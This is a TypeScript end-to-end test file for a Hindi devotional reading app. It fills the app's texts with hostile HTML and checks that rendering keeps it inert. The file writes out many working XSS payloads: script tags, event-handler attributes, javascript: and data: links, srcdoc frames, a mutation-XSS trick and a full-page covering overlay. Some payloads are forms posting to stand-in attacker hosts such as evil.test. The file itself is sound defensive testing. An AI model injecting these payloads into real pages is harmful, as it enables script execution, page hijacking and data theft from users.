// A library whose texts attack the page: script, event handlers, links that run or leave, frames,
// forms, refreshes, a base address, covering styles and remote pictures, in bodies, titles, subtitles,
// category names, Bhaktamar verses and the static pages, plus a huge and deeply nested body.
// Walked through every page that shows them, served with the service's security headers and without
// any (as the phone app is), so the rendering itself must keep it inert. Nothing may run, navigate,
// cover the page or send a request anywhere but the app's own origin.
import { afterAll, beforeAll, describe, it, type ExpectStatic } from 'vitest';
import type { Browser, Locator, Page } from 'playwright-core';
import { startFaultService } from './faultService.ts';
import { launchBrowser, openApp, openPhone, settled, startApp, waitForLog, type Phone } from './harness.ts';

const EVIL = 'http://127.0.0.2:9';
const COVER_TEXT = 'ढकने वाला पर्दा';
/** What each payload does when it runs: a mark on the window, a console line and an alert. No blanks, for unquoted attributes. */
const run = (what: string) => `window.__pwned='${what}';console.log('pwned:${what}');alert('pwned:${what}')`;

/** Every attack at once; `where` tells the copies apart, and their link texts are tapped. */
function hostileHtml(where: string): string {
  return [
    `<p>पहली पंक्ति ${where}</p>`,
    `<script>${run('script')}</script>`,
    `<img src=x onerror="${run('img-onerror')}">`,
    `<svg onload="${run('svg-onload')}"><a xlink:href="javascript:${run('svg-link')}"><text y="20">svg-कड़ी ${where}</text></a></svg>`,
    `<p><a href="javascript:${run('javascript-link')}">js-कड़ी ${where}</a></p>`,
    `<p><a href="data:text/html,<script>${run('data-link')}</script>">data-कड़ी ${where}</a></p>`,
    `<p><a href="${EVIL}/page" target="_blank" rel="opener">बाहरी-कड़ी ${where}</a></p>`,
    `<map name="m"><area shape="default" href="${EVIL}/area"></map><img usemap="#m" src="assets/svgimg/pooja.svg" width="40">`,
    `<iframe src="${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.${run('srcdoc')}</script>"></iframe>`,
    `<form action="${EVIL}/steal" method="post"><input name="q" value="x" autofocus onfocus="${run('autofocus')}"><button autofocus formaction="${EVIL}/steal2">भेजें-बटन ${where}</button></form>`,
    `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
    `<base href="http://evil.test/">`,
    `<link rel="stylesheet" href="${EVIL}/style.css"><link rel="prefetch" href="${EVIL}/prefetch">`,
    `<style>@import url(${EVIL}/import.css); body{display:none}</style>`,
    `<div style="position:fixed;inset:0;z-index:99999;background:red">${COVER_TEXT}</div>`,
    `<img src="${EVIL}/x.png"><img src="//127.0.0.2:9/y.png"><img srcset="${EVIL}/z.png 2x" src="assets/svgimg/pooja.svg" width="40">`,
    `<p style="background:url(${EVIL}/bg.png);background-image:url(${EVIL}/bg2.png);color:#8b4513">पृष्ठभूमि ${where}</p>`,
    `<object data="${EVIL}/object"></object><embed src="${EVIL}/embed"><video src="${EVIL}/v.mp4" poster="${EVIL}/poster.png" autoplay></video><audio src="${EVIL}/a.mp3" autoplay></audio>`,
    `<details open ontoggle="${run('ontoggle')}"><summary>सारांश ${where}</summary></details>`,
    `<img src="data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg" onload="${run('svg-image')}"><image href="${EVIL}/inner.png"/></svg>`)}">`,
    `<math><maction actiontype="statusline" xlink:href="javascript:${run('math')}">m</maction></math>`,
    `<p onclick="${run('onclick')}">दबाने-पंक्ति ${where}</p>`,
    `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></noscript>`,
  ].join('\n');
}

/** The texts in a body that a user might tap. */
const tappable = (where: string) =>
  ['js-कड़ी', 'data-कड़ी', 'बाहरी-कड़ी', 'भेजें-बटन', 'दबाने-पंक्ति', 'svg-कड़ी', 'सारांश'].map((text) => `${text} ${where}`);

const HOSTILE_TITLE = `<script>${run('title')}</script><img src=x onerror="${run('title-img')}">देव पूजा`;
const HOSTILE_SUBTITLE = '<b>moti</b>_<img_src=x_onerror=alert(1)>_pooja';
const HOSTILE_CATEGORY = `<img src=x onerror="${run('category')}">पूजा`;
const DEPTH = 5000;
const HUGE_TITLE = 'लंबा शीर्षक '.repeat(400).trim();
// about 1.5 MB in 600 paragraphs (one paragraph of half a million characters alone takes Chromium seconds to lay out)
const HUGE_BODY = `${'<div><span>'.repeat(DEPTH)}<p>गहरी पंक्ति</p>${'</span></div>'.repeat(DEPTH)}${`<p>${'लंबा पाठ '.repeat(100)}</p>`.repeat(600)}<p>अंतिम पंक्ति</p>`;

const record = (type: string, title: string, subtitle: string, content: string) => ({
  subtitle,
  title,
  type,
  content,
  identifier: `${type}-${subtitle}`,
  icon: null,
});

const LIBRARY = {
  hindi: {
    pooja: HOSTILE_CATEGORY,
    bhaktamar: `<script>${run('bhaktamar-title')}</script>भक्तामर`,
    aarti: 'आरती',
    bhajan: `<b onmouseover="${run('bhajan-title')}">भजन</b>`,
    staticpage: 'स्थिर',
  },
  pooja: [
    record('pooja', HOSTILE_TITLE, HOSTILE_SUBTITLE, hostileHtml('पूजा')),
    record('pooja', HUGE_TITLE, 'huge_and_deep', HUGE_BODY),
    record('pooja', 'सरल पूजा', 'plain_pooja', '<p>सरल</p>'),
  ],
  bhaktamar: [
    record('bhaktamar', 'श्लोक १', 'shloka_1', hostileHtml('श्लोक')),
    record('bhaktamar', 'श्लोक २', 'shloka_2', '<p>दूसरा श्लोक</p>'),
  ],
  aarti: [record('aarti', 'आरती', 'aarti', '<p>आरती</p>')],
  bhajan: [record('bhajan', 'भजन', 'bhajan', '<p>भजन</p>')],
  staticpage: [
    record('staticpage', 'जानकारी', 'info', hostileHtml('जानकारी')),
    record('staticpage', 'डेवलपर', 'developer', hostileHtml('डेवलपर')),
  ],
};

interface Serving {
  name: string;
  start(): Promise<{ url: string; close(): Promise<void> }>;
}

const SERVINGS: Serving[] = [
  { name: 'served with the security headers of the local service', start: () => startApp(LIBRARY) },
  // the phone app has no such headers: only the rendering stands between the content and the page
  { name: 'served without any security header', start: () => startFaultService({ document: LIBRARY }) },
];

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
});

const shown = (page: Page): Locator => page.locator('.ion-page:not(.ion-page-hidden)').last();

/** What a test watches for the whole walk. */
interface Watch {
  requests: string[];
  navigations: string[];
  dialogs: string[];
  popups: number;
}

function watch(phone: Phone): Watch {
  const seen: Watch = { requests: [], navigations: [], dialogs: [], popups: 0 };
  phone.context.on('request', (request) => seen.requests.push(request.url()));
  phone.context.on('page', () => seen.popups++);
  phone.page.on('framenavigated', (frame) => seen.navigations.push(frame.url()));
  phone.page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss().catch(() => undefined);
  });
  return seen;
}

/** A rendered text of the page is inert: no element from it runs, covers the page or moves the base address. */
async function expectInert(expect: ExpectStatic, page: Page, where: string): Promise<void> {
  const problems = await page.evaluate((coverText: string) => {
    const found: string[] = [];
    if ((window as unknown as { __pwned?: unknown }).__pwned !== undefined)
      found.push(`ran: ${String((window as unknown as { __pwned?: unknown }).__pwned)}`);
    if (getComputedStyle(document.body).display === 'none') found.push('body hidden');
    if (document.baseURI !== `${location.origin}/`) found.push(`base address ${document.baseURI}`);
    if (window.frames.length > 0) found.push(`${window.frames.length} frames`);
    for (const element of document.querySelectorAll('.velmora-html *')) {
      const style = getComputedStyle(element);
      if (['fixed', 'absolute', 'sticky'].includes(style.position)) found.push(`${element.tagName} ${style.position}`);
      if (style.backgroundImage !== 'none') found.push(`${element.tagName} background ${style.backgroundImage}`);
      for (const attribute of element.getAttributeNames())
        if (
          /^on|^(href|src|action|formaction|srcdoc|srcset|xlink:href)$/.test(attribute) &&
          !(attribute === 'src' && /^(assets\/|data:image\/)/.test(element.getAttribute('src') ?? ''))
        )
          found.push(`${element.tagName} ${attribute}`);
    }
    // the would-be cover stays one line of text in the flow
    for (const element of document.querySelectorAll('.velmora-html div')) {
      if (element.textContent?.trim() !== coverText) continue;
      const box = element.getBoundingClientRect();
      if (box.height > 100 || getComputedStyle(element).backgroundColor !== 'rgba(0, 0, 0, 0)')
        found.push(`cover drawn ${box.width}x${box.height}`);
    }
    const { innerWidth: width, innerHeight: height } = window;
    for (const [x, y] of [
      [width / 2, height / 2],
      [2, 2],
      [width - 2, 2],
      [2, height - 2],
      [width - 2, height - 2],
      [width / 2, height - 25],
    ] as const) {
      const hit = document.elementFromPoint(x, y);
      const position = hit ? getComputedStyle(hit).position : '';
      if (hit?.closest('.velmora-html') && (position === 'fixed' || position === 'absolute')) found.push(`covered at ${x},${y}`);
    }
    return found;
  }, COVER_TEXT);
  expect(problems, where).toEqual([]);
}

/** The control takes a tap at its centre: nothing lies over it. */
async function expectReachable(expect: ExpectStatic, control: Locator, what: string): Promise<void> {
  const reachable = await control.evaluate((element) => {
    const box = element.getBoundingClientRect();
    const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
    return hit !== null && (hit === element || element.contains(hit));
  });
  expect(reachable, `${what} reachable`).toBe(true);
}

/** A text drawn as text: exactly the given characters, no element made from them. */
async function expectPlainText(expect: ExpectStatic, element: Locator, text: string): Promise<void> {
  expect(await element.evaluate((node) => [node.textContent, node.childElementCount])).toEqual([text, 0]);
}

async function tapBodyTexts(page: Page, scope: Locator, where: string): Promise<void> {
  for (const text of tappable(where)) {
    const target = scope.getByText(text).filter({ visible: true }).first();
    if ((await target.count()) > 0) await target.click({ timeout: 2_000 });
  }
  // a navigation or a handler would have started by now
  await settled(page);
}

async function openDrawerRow(page: Page, rowText: string): Promise<void> {
  await shown(page).getByRole('button', { name: 'menu' }).click();
  await page.locator('ion-menu ion-item', { hasText: rowText }).click();
}

async function checkSheetTitle(expect: ExpectStatic, page: Page, position: number): Promise<void> {
  await shown(page).getByRole('button', { name: 'More actions' }).nth(position).click();
  const sheet = page.locator('ion-modal.velmora-item-sheet');
  await sheet.getByRole('menuitem', { name: 'Cancel' }).waitFor();
  await expectPlainText(expect, sheet.locator('.velmora-sheet-title'), HOSTILE_TITLE);
  expect(await sheet.locator('.velmora-sheet-subtitle').evaluate((node) => node.childElementCount)).toBe(0);
  await sheet.getByRole('menuitem', { name: 'Cancel' }).click();
  await sheet.getByRole('menuitem', { name: 'Cancel' }).waitFor({ state: 'hidden' });
}

describe.concurrent('hostile content', () => {
  it.for(SERVINGS)('$name: nothing runs, navigates, covers the page or leaves the origin', async (serving, { expect }) => {
    const service = await serving.start();
    const phone = await openPhone(browser);
    const seen = watch(phone);
    const origin = new URL(service.url).origin;
    try {
      const { page } = phone;
      await openApp(phone, service.url);
      await waitForLog(phone, 'ApiResponse', 15_000);
      await page.waitForFunction(() => !document.querySelector('.velmora-loading-backdrop'));

      // home: the category's title on its tile is text
      const home = shown(page);
      const tileText = home.locator('.velmora-home-tile-text', { hasText: 'पूजा' }).first();
      await tileText.waitFor();
      await expectPlainText(expect, tileText, HOSTILE_CATEGORY);
      await expectReachable(expect, page.locator('.velmora-bottombar'), 'bottom bar');

      // the category list page: every title a tile's text
      await home.locator('.velmora-home-tile', { hasText: 'More' }).click();
      const categories = shown(page);
      await categories.locator('.velmora-category-tile').first().waitFor();
      const categoryTexts = await categories
        .locator('.velmora-category-text:nth-of-type(2)')
        .evaluateAll((nodes) => nodes.map((node) => [node.textContent, node.childElementCount]));
      expect(categoryTexts).toEqual(
        Object.entries(LIBRARY.hindi)
          .filter(([key]) => key !== 'staticpage')
          .map(([, title]) => [title, 0]),
      );
      await categories.locator('.velmora-bar-back').click();
      await page.locator('.velmora-tab', { hasText: 'Home' }).waitFor();

      // the list: title, rows, star and the sheet
      await home.locator('.velmora-home-tile', { hasText: 'Pooja' }).click();
      const list = shown(page);
      await list.locator('.velmora-row-title').first().waitFor();
      await expectPlainText(expect, list.locator('.velmora-title-text'), `Pooja (${HOSTILE_CATEGORY})`);
      await expectPlainText(expect, list.locator('.velmora-row-title').first(), HOSTILE_TITLE);
      const subtitle = list.locator('.velmora-row-subtitle').first();
      expect(await subtitle.evaluate((node) => [node.childElementCount, node.textContent?.includes('<b>')])).toEqual([0, true]);
      await expectPlainText(expect, list.locator('.velmora-row-title').nth(1), HUGE_TITLE);
      await list.getByRole('button', { name: 'Favourite' }).first().click();
      await expect.poll(() => list.getByRole('button', { name: 'Favourite' }).first().getAttribute('aria-pressed')).toBe('true');
      await checkSheetTitle(expect, page, 0);
      await expectInert(expect, page, 'list');

      // the detail reader of the hostile record: its title as text, its body inert, its links going nowhere
      const listUrl = page.url();
      await list.locator('.velmora-row-title').first().click();
      await waitForLog(phone, 'Detailpage');
      const detail = shown(page);
      await detail.getByText('पहली पंक्ति पूजा').waitFor();
      const detailUrl = page.url();
      await expectPlainText(expect, detail.locator('.detail-title'), HOSTILE_TITLE);
      await tapBodyTexts(page, detail, 'पूजा');
      expect(page.url()).toBe(detailUrl);
      await expectInert(expect, page, 'detail');
      await expectReachable(expect, detail.locator('.velmora-bar-back'), 'back button');
      await expectReachable(expect, detail.locator('ion-range'), 'text size slider');
      await detail.locator('.velmora-bar-back').click();
      await page.waitForURL(listUrl);

      // a huge, deeply nested body opens and shows its first and last lines
      await shown(page).locator('.velmora-row-title').nth(1).click();
      const huge = shown(page);
      await huge.getByText('गहरी पंक्ति').waitFor();
      await huge.getByText('अंतिम पंक्ति').waitFor({ state: 'attached' });
      await expectReachable(expect, huge.locator('.velmora-bar-back'), 'back button over a huge body');
      await huge.locator('.velmora-bar-back').click();
      await page.waitForURL(listUrl);
      await shown(page).locator('.velmora-bar-back').click();
      await page.locator('.velmora-tab', { hasText: 'Home' }).waitFor();

      // the favourites tab with the hostile record marked
      await page.locator('.velmora-tab', { hasText: 'favourite' }).click();
      const favourites = shown(page);
      await favourites.locator('.velmora-row-title').first().waitFor();
      await expectPlainText(expect, favourites.locator('.velmora-row-title').first(), HOSTILE_TITLE);
      await checkSheetTitle(expect, page, 0);

      // the information tab and the developer page
      await page.locator('.velmora-tab', { hasText: 'Info' }).click();
      const info = shown(page);
      await info.getByText('पहली पंक्ति जानकारी').waitFor();
      const mainUrl = page.url();
      await tapBodyTexts(page, info, 'जानकारी');
      expect(page.url()).toBe(mainUrl);
      await expectInert(expect, page, 'information');
      await expectReachable(expect, page.locator('.velmora-bottombar'), 'bottom bar under the information page');

      await openDrawerRow(page, 'Developer Info');
      const developer = shown(page);
      await developer.getByText('पहली पंक्ति डेवलपर').waitFor();
      const developerUrl = page.url();
      await tapBodyTexts(page, developer, 'डेवलपर');
      expect(page.url()).toBe(developerUrl);
      await expectInert(expect, page, 'developer');
      await expectReachable(expect, developer.locator('.velmora-bar-back'), 'back button of the developer page');
      await developer.locator('.velmora-bar-back').click();
      await page.waitForURL(mainUrl);

      // the Bhaktamar reader: a hostile verse, then the next one
      await openDrawerRow(page, '(भक्तामर - संस्कृत)');
      const bhaktamar = shown(page);
      await bhaktamar.getByText('पहली पंक्ति श्लोक').waitFor();
      const bhaktamarUrl = page.url();
      await tapBodyTexts(page, bhaktamar, 'श्लोक');
      expect(page.url()).toBe(bhaktamarUrl);
      await expectInert(expect, page, 'Bhaktamar');
      await expectReachable(expect, bhaktamar.getByRole('button', { name: 'Next verse' }), 'next verse arrow');
      await bhaktamar.getByRole('button', { name: 'Next verse' }).click();
      await expect.poll(() => bhaktamar.getByTestId('verse-counter').innerText()).toBe('2');

      // the walk as a whole
      await expectInert(expect, page, 'at the end');
      expect(seen.dialogs).toEqual([]);
      // (the app's own log carries the titles as text; a payload that ran would have logged a line of its own)
      expect(phone.log.filter((line) => line.startsWith('pwned:'))).toEqual([]);
      expect(seen.popups).toBe(0);
      expect(phone.context.pages()).toHaveLength(1);
      const foreignNavigations = seen.navigations.filter(
        (url) =>
          new URL(url).origin !== origin ||
          !/^\/(main|listing|detail|categorylist|developerinfo|bhaktamar|version\.json)?(\/|$)/.test(new URL(url).pathname),
      );
      expect(foreignNavigations).toEqual([]);
      // no request ever left the app's origin: not to 127.0.0.2, not to evil.test, not to anything else
      const foreign = seen.requests.filter((url) => new URL(url).origin !== origin);
      expect(foreign).toEqual([]);
      expect(seen.requests.length).toBeGreaterThan(0);
      expect(phone.errors).toEqual([]);
    } finally {
      await phone.context.close();
      await service.close();
    }
  });
});
